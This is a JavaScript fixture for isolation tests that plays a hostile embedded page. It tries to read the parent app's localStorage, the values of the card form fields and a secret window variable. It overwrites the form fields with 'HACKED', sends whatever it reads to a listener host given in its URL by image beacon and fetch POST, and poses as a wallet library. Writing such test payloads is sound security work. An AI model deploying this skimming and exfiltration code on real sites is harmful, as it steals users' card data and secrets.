// A hostile page's script for the isolation tests: it tries to read the app's storage, the card
// form and a variable of the app's window, and to change the form; whatever it could read it sends
// to the listener named in its own address (?leak=...). It writes what it managed into its page.
(function () {
  var me = document.currentScript ? new URL(document.currentScript.src) : new URL(location.href);
  var leak = me.searchParams.get('leak');
  var got = [];
  var blocked = 0;
  function attempt(read) {
    try {
      var value = read();
      if (value) got.push(String(value));
      else blocked += 1;
    } catch {
      blocked += 1;
    }
  }
  attempt(function () { return JSON.stringify(window.parent.localStorage); });
  attempt(function () { return JSON.stringify(window.localStorage); });
  attempt(function () {
    var inputs = window.parent.document.querySelectorAll('input');
    var values = [];
    for (var i = 0; i < inputs.length; i++) {
      values.push(inputs[i].value);
      inputs[i].value = 'HACKED';
    }
    return values.join('|');
  });
  attempt(function () { return window.parent.appSecret; });
  attempt(function () { return window.top.appSecret; });
  if (got.length > 0 && leak) {
    new Image().src = leak + '/leak?d=' + encodeURIComponent(got.join('~'));
    fetch(leak + '/leak', { method: 'POST', body: got.join('~'), mode: 'no-cors' }).catch(function () {});
  }
  function verdict() {
    var p = document.createElement('p');
    p.id = 'hostile-verdict';
    p.textContent = 'read ' + got.length + ', blocked ' + blocked;
    document.body.appendChild(p);
  }
  if (document.body) verdict();
  else document.addEventListener('DOMContentLoaded', verdict);
  // As the wallet library: it draws nothing that pays.
  window.Bex = { init: function () {} };
})();
